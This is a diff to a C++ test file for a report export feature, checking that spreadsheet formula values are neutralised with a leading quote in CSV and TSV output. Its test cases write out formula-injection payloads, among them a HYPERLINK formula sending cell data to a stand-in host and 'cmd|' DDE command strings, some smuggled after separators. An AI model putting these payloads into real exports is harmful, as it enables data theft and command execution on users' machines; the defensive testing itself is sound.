@@ -440,20 +440,22 @@ TEST_F(ReportExportTest, ValuesThatLookLikeSyntaxStayValues) {
                                        {{"Problem", hostile}}));
     const auto option = ExportActionType::records({id});
 
+    // A reader splitting at the ";" of "&amp;" would start a cell at "=1+2": guarded.
     auto csv = exported(option, config(ExportFileType::csv, {"Problem", "Site"}));
     ASSERT_TRUE(csv);
-    EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{hostile, value(id, "Site")}));
+    EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{"'" + hostile, value(id, "Site")}));
 
     // TSV cannot quote: breaks and tabs become spaces, the columns stay put.
     auto tsv = exported(option, config(ExportFileType::tsv, {"Problem", "Site"}));
     ASSERT_TRUE(tsv);
     EXPECT_EQ(readTSV(tsv->toString()).at(1),
-              (std::vector<std::string>{"a,\"b\"  c <d>&amp;\x01 =1+2", value(id, "Site")}));
+              (std::vector<std::string>{"'a,\"b\"  c <d>&amp;\x01 =1+2", value(id, "Site")}));
 
-    // XML cannot hold the control character at all; the rest is text.
+    // XML cannot hold the control character at all: it reads U+FFFD; the rest is text.
     auto xml = exported(option, config(ExportFileType::xml, {"Problem"}));
     ASSERT_TRUE(xml);
-    EXPECT_EQ(readXML(xml->toString()).at(0), (std::vector<std::string>{id, "a,\"b\"\r\nc\t<d>&amp; =1+2"}));
+    EXPECT_EQ(readXML(xml->toString()).at(0),
+              (std::vector<std::string>{id, "a,\"b\"\r\nc\t<d>&amp;\xEF\xBF\xBD =1+2"}));
 
     auto json = exported(option, config(ExportFileType::json, {"Problem"}));
     ASSERT_TRUE(json);
@@ -468,43 +470,58 @@ TEST_F(ReportExportTest, ValuesThatLookLikeSyntaxStayValues) {
 }
 
 // A value a spreadsheet would run as a formula is written as text behind a
-// single quote; plain numbers, negative ones included, stay numbers.
+// single quote, by one rule for CSV and TSV; plain numbers, negative ones
+// included, stay numbers.
 TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
+    using namespace std::string_literals;
     const auto id = firstID();
     struct Case {
         std::string value;
-        std::string csvCell;  // as a CSV reader gives it back
-        std::string tsvCell;
+        bool guarded;
     } cases[] = {
-        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
-         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
-         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")"},
-        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
-        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
-        {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
-        {"\t=1+2", "'\t=1+2", "' =1+2"},
-        {"\r=1+2", "'\r=1+2", "' =1+2"},
-        {"-12.50", "-12.50", "-12.50"},
-        {"2491", "2491", "2491"},
-        {"a=b", "a=b", "a=b"},
-        // A reader that splits on ";" starts a cell after it.
-        {"x;=cmd|' /C calc'!A0", "'x;=cmd|' /C calc'!A0", "x;=cmd|' /C calc'!A0"},
-        {"x, +1+cmd|' /C calc'!A0", "'x, +1+cmd|' /C calc'!A0", "x, +1+cmd|' /C calc'!A0"},
-        {"2;-3", "2;-3", "2;-3"},
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")", true},
+        {"+cmd|' /C calc'!A0", true},
+        {"-2+3+cmd|' /C calc'!A0", true},
+        {"@SUM(1+1)*cmd|' /C calc'!A0", true},
+        {"\t=1+2", true},
+        {"\r=1+2", true},
+        // Control characters and spaces before the formula are passed over.
+        {"\0=1+1"s, true},
+        {"\x01=1+1", true},
+        {"\x1f\x7f =1+1", true},
+        {" @x", true},
+        {"-12.50", false},
+        {"2491", false},
+        {"a=b", false},
+        {"\x01-12.5", false},
+        // A reader that splits on ";" or "," starts a cell after it.
+        {"x;=cmd|' /C calc'!A0", true},
+        {"x,=1+1", true},
+        {"x;=1+1", true},
+        {"x, +1+cmd|' /C calc'!A0", true},
+        {"x;\0=1+1"s, true},
+        {"x\t=1+1", true},
+        {"2;-3", false},
+        {"a, b; c", false},
+    };
+    const auto tsvCell = [](std::string text) {
+        std::replace_if(text.begin(), text.end(), [](char c) { return c == '\t' || c == '\r' || c == '\n'; }, ' ');
+        return text;
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.value);
+        const std::string cell = c.guarded ? "'" + c.value : c.value;
         ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
                                            {{"Problem", c.value}}));
         auto csv = exported(ExportActionType::records({id}), config(ExportFileType::csv, {"Problem"}));
         ASSERT_TRUE(csv);
-        EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{c.csvCell}));
-        if (c.csvCell != c.value) {
+        EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{cell}));
+        if (c.guarded) {
             EXPECT_NE(csv->toString().find("\"'"), std::string::npos) << "the neutralised cell is quoted";
         }
         auto tsv = exported(ExportActionType::records({id}), config(ExportFileType::tsv, {"Problem"}));
         ASSERT_TRUE(tsv);
-        EXPECT_EQ(readTSV(tsv->toString()).at(1), (std::vector<std::string>{c.tsvCell}));
+        EXPECT_EQ(readTSV(tsv->toString()).at(1), (std::vector<std::string>{tsvCell(cell)}));
     }
 }
 
